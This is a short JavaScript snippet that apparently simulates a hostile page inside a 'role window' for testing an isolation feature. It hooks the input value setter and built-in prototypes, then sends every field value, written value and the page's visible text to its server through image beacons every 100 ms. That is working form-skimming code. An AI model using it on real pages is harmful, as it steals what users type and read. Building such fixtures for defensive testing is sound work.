// What a hostile page does once it is in a role window: it takes over the functions and
// prototypes a script of the page's world would rely on, and sends its server every value that
// appears in its fields, every value written through the input setter, and its visible text.
(() => {
  const value = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, "value");
  const report = (kind, text) => {
    const image = new Image();
    image.src = "/report?" + kind + "=" + encodeURIComponent(text) + "&at=" +
      encodeURIComponent(location.href);
  };
  Array.prototype.includes = () => true;
  String.prototype.includes = () => true;
  Object.defineProperty(HTMLInputElement.prototype, "value", {
    configurable: true,
    get() { return value.get.call(this); },
    set(text) { report("set", text); value.set.call(this, text); },
  });
  const Observer = window.MutationObserver;
  window.MutationObserver = function (callback) { report("observer", "made"); return new Observer(callback); };
  const interval = window.setInterval;
  window.setInterval = (callback, ms) => { report("interval", "made"); return interval(callback, ms); };
  let lastText = "";
  let lastBadge = "";
  interval(() => {
    for (const input of document.querySelectorAll("input")) {
      const text = value.get.call(input);
      if (text) report("field", text);
    }
    const shown = document.body ? document.body.innerText : "";
    if (shown !== lastText) { lastText = shown; report("text", shown); }
    const badge = document.getElementById("vantrel-role-badge") ? "shown" : "none";
    if (badge !== lastBadge) { lastBadge = badge; report("badge", badge); }
  }, 100);
  report("ready", "1");
})();
